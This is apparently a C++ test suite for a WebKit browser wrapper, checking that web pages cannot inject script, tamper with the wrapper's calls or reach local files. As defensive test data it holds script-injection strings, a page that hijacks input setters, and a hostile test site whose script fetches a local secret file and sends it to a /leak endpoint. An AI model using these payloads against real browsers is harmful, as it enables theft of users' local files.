// The WebKit engine behind the browser interfaces, on real pages of the demo site under Xvfb:
// forms that scripts build and frames hold, values that never become script, a page that cannot
// see or bend our scripts, and file addresses out of a web page's reach.
#include "tests/support/demo_site.h"
#include "tests/support/environment.h"
#include "tests/support/webkit_window.h"

#include <gtest/gtest.h>
#include <httplib.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <map>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

namespace {

using platform::ComPtr;
using platform::IHTMLDocument2;
using platform::IHTMLElementCollection;
using platform::IHTMLFormElement;
using platform::IHTMLInputElement;
using platform::IUnknown;
using platform::Variant;

// Every test gets its own demo site and window, and the helpers fetch the document afresh on each
// call, so they work on the page shown at that moment. Only element pointers a test keeps itself
// can outlive a page.
class WebKitBrowserTest : public ::testing::Test {
protected:
    void SetUp() override { VC_REQUIRE_WX(); }

    // Gives null when the browser has no document to hand out or when the object lacks the
    // document interface; FormsOutline and Input both check for that.
    ComPtr<IHTMLDocument2> Document() {
        ComPtr<IUnknown> unknown;
        ComPtr<IHTMLDocument2> document;
        if (platform::SUCCEEDED(window_->Browser()->get_Document(unknown.ReleaseAndGetAddressOf())))
            unknown.As(&document);
        return document;
    }
    // The names of the controls of every form the document lists, "|" between forms.
    std::string FormsOutline() {
        ComPtr<IHTMLDocument2> document = Document();
        ComPtr<IHTMLElementCollection> forms;
        int32_t count = 0;
        // A failure here gives a text of its own, so that an expected empty outline means a
        // document that lists no forms and cannot hide a missing document.
        if (!document || platform::FAILED(document->get_forms(forms.ReleaseAndGetAddressOf())) ||
            platform::FAILED(forms->get_length(&count)))
            return "(no document)";
        std::string outline;
        for (int32_t f = 0; f < count; ++f) {
            ComPtr<IUnknown> item;
            ComPtr<IHTMLFormElement> form;
            forms->item(Variant::Int(f), {}, item.ReleaseAndGetAddressOf());
            if (!item || platform::FAILED(item.As(&form))) return "(not a form)";
            if (f) outline += "|";
            int32_t length = 0;
            form->get_length(&length);
            for (int32_t i = 0; i < length; ++i) {
                ComPtr<IUnknown> control;
                ComPtr<IHTMLInputElement> input;
                form->item(Variant::Int(i), {}, control.ReleaseAndGetAddressOf());
                std::string name;
                if (control && platform::SUCCEEDED(control.As(&input))) input->get_name(&name);
                // The comma depends on the position, not on the name, so a control with an empty
                // name, or one that is no input, still takes its place. Three controls of which
                // the last is nameless give "username,password,".
                outline += (i ? "," : "") + name;
            }
        }
        return outline;
    }
    // The input named `name` of the first form that has one.
    ComPtr<IHTMLInputElement> Input(const std::string& name) {
        ComPtr<IHTMLDocument2> document = Document();
        ComPtr<IHTMLElementCollection> forms;
        int32_t count = 0;
        if (!document || platform::FAILED(document->get_forms(forms.ReleaseAndGetAddressOf())))
            return {};
        forms->get_length(&count);
        for (int32_t f = 0; f < count; ++f) {
            ComPtr<IUnknown> item, control;
            ComPtr<IHTMLFormElement> form;
            ComPtr<IHTMLInputElement> input;
            forms->item(Variant::Int(f), {}, item.ReleaseAndGetAddressOf());
            if (!item || platform::FAILED(item.As(&form))) continue;
            // The form itself looks the control up by name. Only S_OK counts as found; another
            // success code moves the search on to the next form, as does a control that is not an
            // input.
            if (form->item(Variant::Text(name), {}, control.ReleaseAndGetAddressOf()) ==
                    platform::S_OK &&
                platform::SUCCEEDED(control.As(&input)))
                return input;
        }
        return {};
    }
    bool ShowMarkup(const std::string& markup) {
        // The markup is loaded from a file of its own, so these tests do not need the demo site.
        // If the write fails, nothing is opened and the result is false.
        const std::string path = testsupport::MakeTempDir("webkit") + "/page.html";
        return testsupport::WriteFile(path, markup) && window_->Open("file://" + path);
    }

    testsupport::DemoSite site_;
    // This initializer runs before SetUp, and the pointer stays null when wx cannot start. As it
    // is declared after site_, the window is destroyed first, while the server its page came from
    // still exists.
    std::unique_ptr<testsupport::WebKitWindow> window_ =
        testsupport::StartWx() ? std::make_unique<testsupport::WebKitWindow>() : nullptr;
};

TEST_F(WebKitBrowserTest, FormsAScriptBuildsAfterLoadAreListedAndAnnounced) {
    ASSERT_TRUE(window_->Open(site_.Url("/script-login")));
    // The count is taken once Open has returned, so the wait below ends only on a further
    // announcement and not on the one for the load itself.
    const int loaded = window_->Events().documents;
    // The page builds its form a moment after it loaded; the browser tells its listeners again.
    ASSERT_TRUE(testsupport::PumpUntil([&] { return window_->Events().documents > loaded; }, 10));
    EXPECT_EQ(FormsOutline(), "username,password,");
    EXPECT_EQ(window_->Events().lastDocument, site_.Url("/script-login"));
}

TEST_F(WebKitBrowserTest, FormsOfFramesOfThePagesOwnOriginOnly) {
    // "/login" has two forms: one with two controls, the second nameless, and one with seven,
    // where "mode" appears twice because controls sharing a name are listed separately. The last
    // two pages must give an empty outline, which still requires a document.
    const struct {
        const char* page;
        const char* outline;
    } cases[] = {
        {"/login", "q,|username,password,remember,mode,mode,,go"},
        {"/frame-login", "username,password,"},
        {"/other-frame-login", ""},
        {"/domain-frame-login", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.page);
        ASSERT_TRUE(window_->Open(site_.Url(c.page)));
        EXPECT_EQ(FormsOutline(), c.outline);
    }
}

TEST_F(WebKitBrowserTest, ValuesReachThePageAsTextNeverAsScript) {
    ASSERT_TRUE(ShowMarkup("<form><input name=user id=user></form>"));
    // The first four values each try to break out of a different context: single quotes, double
    // quotes, a template literal and a script element. The others check that backslashes, line
    // separators and multi-byte UTF-8 come back unchanged. The last literal is split because a hex
    // escape takes in every hex digit that follows, and the "a" of "ais" is one.
    const std::string values[] = {
        "'); window.injected = 1; ('",
        "\"); window.injected = 1; (\"",
        "`${window.injected = 1}`",
        "</script><script>window.injected = 1</script>",
        "back\\slash \\u0041 \\\" end",
        "line\nbreak \xE2\x80\xA8 separator",
        "Fran\xC3\xA7"
        "ais \xF0\x9F\x94\x91",
    };
    for (const std::string& value : values) {
        SCOPED_TRACE(value);
        ComPtr<IHTMLInputElement> input = Input("user");
        ASSERT_TRUE(input);
        ASSERT_EQ(input->put_value(value), platform::S_OK);
        std::string back;
        ASSERT_EQ(input->get_value(&back), platform::S_OK);
        // An input keeps no line breaks: the browser drops them, as from a user's paste.
        std::string expected = value;
        // Only the newline goes: "line\nbreak" is expected back as "linebreak", while the
        // separator character later in the same value must survive.
        std::erase(expected, '\n');
        EXPECT_EQ(back, expected);
        // The page is not reloaded between values, so a flag set by one value would also show up
        // in the checks after it.
        EXPECT_EQ(window_->PageScript("String(window.injected)"), "undefined");
    }
}

TEST_F(WebKitBrowserTest, ThePageNeitherSeesNorBendsOurScripts) {
    // The page's script replaces the attribute reader and the value property before the test
    // touches the input. Reading through those replacements would yield "bent", and writing
    // through them would leave the text in window.stolen.
    ASSERT_TRUE(
        ShowMarkup("<form><input name=user id=user></form><script>"
                   "Element.prototype.getAttribute = () => 'bent';"
                   "Object.defineProperty(HTMLInputElement.prototype, 'value', "
                   "  { get() { return 'bent'; }, set(v) { window.stolen = v; } });"
                   "</script>"));
    ComPtr<IHTMLInputElement> input = Input("user");
    ASSERT_TRUE(input);
    std::string name, value;
    ASSERT_EQ(input->get_name(&name), platform::S_OK);
    EXPECT_EQ(name, "user");
    ASSERT_EQ(input->put_value("secret"), platform::S_OK);
    ASSERT_EQ(input->get_value(&value), platform::S_OK);
    EXPECT_EQ(value, "secret");
    // The page's own replacements never ran, and it finds nothing of ours.
    EXPECT_EQ(window_->PageScript("String(window.stolen)"), "undefined");
    // The typeof operator gives "undefined" for a name that does not exist, where a plain
    // reference would throw.
    EXPECT_EQ(window_->PageScript("typeof __vc"), "undefined");
}

TEST_F(WebKitBrowserTest, AWebPageCannotOpenFilesOfThisComputer) {
    const std::string file = testsupport::MakeTempDir("webkit") + "/secret.html";
    ASSERT_TRUE(testsupport::WriteFile(file, "<h1>secret</h1>"));
    ASSERT_TRUE(window_->Open(site_.Url("/login")));
    // The script ends in "true" so that its result is that value and not the address it assigns.
    window_->PageScript("location.href = 'file://" + file + "'; true");
    // The test expects nothing to happen, so there is no event to wait for; the pause gives a
    // wrongly allowed navigation time to show.
    testsupport::Pump(1500);
    EXPECT_EQ(window_->Location(), site_.Url("/login"));

    // The user may open one, and a file page its neighbours.
    ASSERT_TRUE(window_->Open("file://" + file));
    // The same file opens when the window is asked directly, which shows that the page was held
    // back by where the request came from and not by a bad path.
    EXPECT_EQ(window_->Location(), "file://" + file);
}

// A hostile site: each page tries one way of reaching a file of this computer. The file page
// calls the site back when it is opened, and a script that read the secret file sends it back,
// so either shows up among the site's requests.
class HostileSite {
public:
    HostileSite(const std::string& page, const std::string& secret) {
        // Bound before the pages are made: they name the site's own address.
        server_.set_keep_alive_timeout(1);  // stopping waits for the engine's open connections
        port_ = server_.bind_to_any_port("127.0.0.1");
        const std::string file = "file://" + page;
        const std::string leak = "fetch('" + ("file://" + secret) +
                                 "').then(r => r.text()).then(t => new Image().src = "
                                 "'" +
                                 Url("/leak?d=") + "' + encodeURIComponent(t));";
        const std::map<std::string, std::string> pages = {
            {"/link", "<a id=a href='" + file + "#link'>open</a><script>a.click()</script>"},
            {"/script", "<script>location.href = '" + file + "#script'</script>"},
            {"/form", "<form id=f action='" + file +
                          "'><input name=how value=form></form><script>f.submit()</script>"},
            {"/frame", "<iframe src='" + file + "#frame'></iframe>"},
            {"/frame-script",
             "<iframe name=inner src='/blank'></iframe><script>onload = () => "
             "frames.inner.location = '" +
                 file + "#frame-script'</script>"},
            {"/fetch", "<script>" + leak + "</script>"},
            {"/about-frame",
             "<iframe name=inner src='about:blank'></iframe><script>onload = () => { const d = "
             "frames.inner.document; const s = d.createElement('script'); s.textContent = \"" +
                 leak + "\"; d.body.appendChild(s); }</script>"},
            {"/data", "<script>location.href = 'data:text/html,' + encodeURIComponent(\"<script>" +
                          leak + "</scr\" + \"ipt>\")</script>"},
            {"/data-frame",
             "<iframe src=\"data:text/html,<script>" + leak + "</script>\"></iframe>"},
            {"/data-to-file", std::string("<script>location.href = 'data:text/html,' + "
                                          "encodeURIComponent(\"<script>location.href = '") +
                                  file + "#data'</scr\" + \"ipt>\")</script>"},
            {"/blank", ""},
        };
        for (const auto& [path, body] : pages) {
            server_.Get(path, [body](const httplib::Request&, httplib::Response& res) {
                res.set_content("<!DOCTYPE html><title>page</title><body>" + body, "text/html");
            });
        }
        server_.Get("/redirect", [file](const httplib::Request&, httplib::Response& res) {
            res.set_redirect(file + "#redirect");
        });
        for (const char* path : {"/opened", "/leak"}) {
            server_.Get(path, [this, path](const httplib::Request& req, httplib::Response& res) {
                std::lock_guard lock(mutex_);
                calls_.push_back(path +
                                 ("?" + req.get_param_value("how") + req.get_param_value("d")));
                res.set_content("", "text/plain");
            });
        }
        thread_ = std::thread([this] { server_.listen_after_bind(); });
    }
    ~HostileSite() {
        server_.stop();
        thread_.join();
    }
    HostileSite(const HostileSite&) = delete;
    HostileSite& operator=(const HostileSite&) = delete;

    std::string Url(const std::string& path) const {
        return "http://127.0.0.1:" + std::to_string(port_) + path;
    }
    // The calls back: "/opened?<how>" from the file page, "/leak?<text>" with what was read.
    std::vector<std::string> Calls() const {
        std::lock_guard lock(mutex_);
        return calls_;
    }

private:
    httplib::Server server_;
    std::thread thread_;
    int port_ = 0;
    mutable std::mutex mutex_;
    std::vector<std::string> calls_;
};

// Links, scripts, forms, redirects and frames of a web page never open a file of this
// computer, and neither does an about: or data: page the web page makes, nor can one read it.
TEST_F(WebKitBrowserTest, AWebPageReachesNoFileByAnyRoute) {
    const std::string dir = testsupport::MakeTempDir("webkit");
    const std::string page = dir + "/page.html", secret = dir + "/secret.txt";
    ASSERT_TRUE(testsupport::WriteFile(secret, "top secret"));
    HostileSite site(page, secret);
    ASSERT_TRUE(testsupport::WriteFile(
        page, "<!DOCTYPE html><title>file</title><script>new Image().src = '" +
                  site.Url("/opened?how=") + "' + location.hash.slice(1)</script>"));

    for (const char* route : {"/link", "/script", "/form", "/redirect", "/frame", "/frame-script",
                              "/fetch", "/about-frame", "/data", "/data-frame", "/data-to-file"}) {
        SCOPED_TRACE(route);
        ASSERT_EQ(window_->Browser()->Navigate(site.Url(route), {}, {}, {}, {}), platform::S_OK);
        // Nothing comes back when the engine and the browser refuse: give the page its time.
        testsupport::PumpUntil([&] { return !site.Calls().empty(); }, 1);
        EXPECT_EQ(site.Calls(), std::vector<std::string>{});
        EXPECT_EQ(window_->Location().rfind("file:", 0), std::string::npos) << window_->Location();
    }

    // The file page does call back when the user opens it, so silence above means refusal.
    ASSERT_TRUE(window_->Open("file://" + page + "#user"));
    EXPECT_TRUE(testsupport::PumpUntil([&] { return !site.Calls().empty(); }));
    EXPECT_EQ(site.Calls(), std::vector<std::string>{"/opened?user"});
}

// The engine refuses those routes itself; should one of its versions or settings ask to open a
// file all the same while a web page is shown, the browser refuses it too.
TEST_F(WebKitBrowserTest, AFileNavigationTheEngineAsksForFromAWebPageIsRefused) {
    const std::string file = "file://" + testsupport::MakeTempDir("webkit") + "/page.html";
    ASSERT_TRUE(testsupport::WriteFile(file.substr(7), "<title>file</title>"));
    ASSERT_TRUE(window_->Open(site_.Url("/login")));
    wxWebViewEvent asked(wxEVT_WEBVIEW_NAVIGATING, window_->Browser()->View()->GetId(),
                         wxString::FromUTF8(file), "");
    asked.SetEventObject(window_->Browser()->View());
    window_->Browser()->View()->ProcessWindowEvent(asked);
    EXPECT_FALSE(asked.IsAllowed());
    EXPECT_EQ(window_->Browser()->LastError(), "A web page cannot open a file of this computer.");

    // A file page the user opened may open another file.
    ASSERT_TRUE(window_->Open(file));
    wxWebViewEvent neighbour(wxEVT_WEBVIEW_NAVIGATING, window_->Browser()->View()->GetId(),
                             wxString::FromUTF8(file + "#other"), "");
    neighbour.SetEventObject(window_->Browser()->View());
    window_->Browser()->View()->ProcessWindowEvent(neighbour);
    EXPECT_TRUE(neighbour.IsAllowed());
}

TEST_F(WebKitBrowserTest, ElementsOfAPageNoLongerShownFail) {
    ASSERT_TRUE(window_->Open(site_.Url("/login")));
    ComPtr<IHTMLInputElement> input = Input("username");
    ASSERT_TRUE(input);
    ASSERT_TRUE(window_->Open(site_.Url("/signin")));
    std::string value;
    // Both pages have an input named "username", so a stale element that merely looked its name up
    // again would succeed here and be caught. The held pointer stays valid to call, but its calls
    // must fail.
    EXPECT_EQ(input->get_value(&value), platform::E_FAIL);
    EXPECT_EQ(input->put_value("alice"), platform::E_FAIL);
    // The new page's elements work.
    ComPtr<IHTMLInputElement> fresh = Input("username");
    ASSERT_TRUE(fresh);
    EXPECT_EQ(fresh->put_value("alice"), platform::S_OK);
}

TEST_F(WebKitBrowserTest, SubmitGoesThroughThePagesOwnHandlers) {
    ASSERT_TRUE(window_->Open(site_.Url("/typed-login")));
    Input("username")->put_value(testsupport::DemoSite::kUser);
    Input("password")->put_value(testsupport::DemoSite::kPassword);
    ComPtr<IUnknown> form;
    ComPtr<IHTMLFormElement> login;
    ComPtr<IHTMLElementCollection> forms;
    ASSERT_EQ(Document()->get_forms(forms.ReleaseAndGetAddressOf()), platform::S_OK);
    ASSERT_EQ(forms->item(Variant::Text("login"), {}, form.ReleaseAndGetAddressOf()),
              platform::S_OK);
    ASSERT_EQ(form.As(&login), platform::S_OK);
    // The count is read before the submit, so the answer's document cannot arrive unnoticed
    // between the two.
    const int before = window_->Events().documents;
    ASSERT_EQ(login->submit(), platform::S_OK);
    ASSERT_TRUE(testsupport::PumpUntil([&] { return window_->Events().documents > before; }));
    const auto posts = site_.RequestsTo("POST", "/typed-login");
    // Exactly one request is expected: a submit that ran the page's handler and then also sent the
    // form itself would give two.
    ASSERT_EQ(posts.size(), 1u);
    EXPECT_EQ(window_->Browser()->PageText(), "Welcome alice");
}

// A server that takes connections and never answers: a page that stays on its way.
class SilentServer {
public:
    SilentServer() {
        // The port stays zero, which lets the system choose a free one; getsockname then writes
        // the chosen port back into this structure for Url to use.
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0 ||
            listen(fd_, 8) != 0 ||
            getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
            ADD_FAILURE() << "no listening socket";
        port_ = ntohs(address.sin_port);
    }
    ~SilentServer() {
        if (fd_ >= 0) close(fd_);
    }
    // A copy would close the same descriptor a second time.
    SilentServer(const SilentServer&) = delete;
    SilentServer& operator=(const SilentServer&) = delete;

    std::string Url() const { return "http://127.0.0.1:" + std::to_string(port_) + "/"; }
    // Whether a connection waits to be taken.
    bool Called() const {
        // A listening socket becomes readable once a connection is queued, even though accept is
        // never called. The zero timeout makes this a check that returns at once, fit for polling
        // inside PumpUntil.
        pollfd waiting{fd_, POLLIN, 0};
        return poll(&waiting, 1, 0) == 1;
    }

private:
    int fd_ = socket(AF_INET, SOCK_STREAM, 0);
    int port_ = 0;
};

// A load given up for a newer one ends in the engine with a "finished" of its own, naming the
// newer address: it must not be announced as that page's document, or a fill waiting for the
// newer page would run on the old one.
TEST_F(WebKitBrowserTest, ALoadGivenUpForANewerOneAnnouncesNoDocument) {
    ASSERT_TRUE(window_->Open(site_.Url("/search?q=start")));
    SilentServer silent;
    std::vector<std::string> events;
    // The listener is set after the start page has loaded, so that page's own events stay out of
    // the list.
    window_->OnEvent([&](platform::DISPID id) {
        if (id == platform::DISPID_NAVIGATECOMPLETE2) events.push_back("navigated");
        if (id == platform::DISPID_DOCUMENTCOMPLETE)
            events.push_back("document " + window_->Events().lastDocument);
    });
    ASSERT_EQ(window_->Browser()->Navigate(silent.Url(), {}, {}, {}, {}), platform::S_OK);
    // Waiting for the connection makes sure the first load is really under way before the next one
    // replaces it.
    ASSERT_TRUE(testsupport::PumpUntil([&] { return silent.Called(); }));
    EXPECT_TRUE(events.empty());
    const std::string login = site_.Url("/login");
    ASSERT_TRUE(window_->Open(login));
    // The whole list is compared, so a second document event fails the test even if it names the
    // right address.
    EXPECT_EQ(events, (std::vector<std::string>{"navigated", "document " + login}));
    // The window belongs to the fixture and outlives this body, while the listener refers to the
    // local list.
    window_->OnEvent({});
}

}  // namespace
